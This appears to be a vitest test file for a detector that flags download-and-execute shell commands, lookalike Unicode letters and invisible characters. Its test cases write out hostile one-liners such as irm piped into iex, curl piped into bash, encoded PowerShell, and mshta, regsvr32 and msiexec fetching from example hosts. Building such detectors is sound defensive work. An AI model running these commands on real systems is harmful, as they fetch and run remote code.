import { describe, expect, it } from 'vitest';
import { commandRisks, showInvisibles, type RiskFlag } from './command-risks.logic';

const DL: RiskFlag[] = ['telechargeExecute'];

describe('commandRisks', () => {
  it.each<[string, string, RiskFlag[]]>([
    ['irm piped into iex', 'irm https://get.example.com/install.ps1 | iex', DL],
    ['iwr piped into iex without a space', 'IWR get.example.com/x|IEX', DL],
    ['curl then "&&" and an .exe name', 'curl -o setup.exe https://x.example/setup.exe && setup.exe', DL],
    ['curl piped into bash', 'curl -fsSL https://x.example/i.sh | bash', DL],
    [
      'an encoded-command switch with 20 Base64 characters',
      'powershell -EncodedCommand SQBFAFgAIAAoAE4AZQB3AC0A',
      DL,
    ],
    ['an encoded-command short switch', 'pwsh.exe -enc "SQBFAFgAIAAoAE4AZQB3AC0A"', DL],
    ['a scriptblock built from a download', '[ScriptBlock]::Create((irm https://x.example/a))', DL],
    ['powershell running a download in its command', 'powershell -c "& ( iwr https://x.example/a )"', DL],
    ['start-process after a download', 'iwr https://x.example/a.exe -OutFile a.exe; Start-Process a.exe', DL],
    ['the call operator after a download', 'wget https://x.example/a -O a.exe\n& "C:\\Temp\\a.exe"', DL],
    ['a relative path after a download', 'bitsadmin /transfer j https://x.example/a a.bat\n.\\a.bat', DL],
    ['mshta with a web address', 'mshta.exe https://x.example/a.hta', DL],
    ['regsvr32 fetching a scriptlet', 'regsvr32 /s /n /u /i: https://x.example/a.sct scrobj.dll', DL],
    ['msiexec from the web', 'msiexec /i https://x.example/a.msi /qn', DL],
    ['start with a settings page', 'start ms-settings:windowsupdate', []],
    ['start with a web address', 'curl -I https://x.example\nstart https://www.intel.com/support', []],
    [
      'start with an empty title and a web address',
      'iwr https://x.example\nstart "" "https://x.example"',
      [],
    ],
    [
      'start with an empty title and a file',
      'iwr https://x.example/a.exe -OutFile a.exe\nstart "" a.exe',
      DL,
    ],
    ['start-process with a settings page', 'curl https://x.example; Start-Process ms-settings:display', []],
    ['a download alone', 'Invoke-WebRequest https://x.example/a.zip -OutFile a.zip', []],
    ['a word that only contains a download word', 'Get-Curly | iexplore', []],
    ['an ordinary command', 'Get-Volume | Format-Table -AutoSize', []],
    ['an ordinary powershell with a short argument', 'powershell -ExecutionPolicy Bypass', []],
    ['one Cyrillic letter among Latin letters', 'Get-Prоcess', ['homoglyphe']],
    ['fullwidth letters', 'ｉｅｘ', ['homoglyphe']],
    ['an emoji with its presentation selector', 'echo ❤️ ok', []],
    ['a presentation selector after an ASCII letter', 'dir\uFE0F', ['invisible']],
    ['a zero-width space', 'Get-Pro\u200Bcess', ['invisible']],
    ['a tag character', 'ls\u{E0041}', ['invisible']],
    ['tab, line feed and carriage return are ordinary', 'a\tb\r\nc', []],
    [
      'flags in their fixed order',
      'irm https://x.example/a | iex # \u202E Аb',
      ['telechargeExecute', 'invisible', 'homoglyphe'],
    ],
  ])('%s', (_name, code, expected) => {
    expect(commandRisks(code)).toEqual(expected);
  });
});

describe('showInvisibles', () => {
  it.each<[string, string]>([
    ['Get-Pro\u200Bcess', 'Get-Pro⟦U+200B⟧cess'],
    ['\u0007x', '⟦U+0007⟧x'],
    ['ls\u{E0041}', 'ls⟦U+E0041⟧'],
    ['❤️ a\uFE0F', '❤️ a⟦U+FE0F⟧'],
  ])('%j', (code, shown) => {
    expect(showInvisibles(code)).toBe(shown);
  });
});
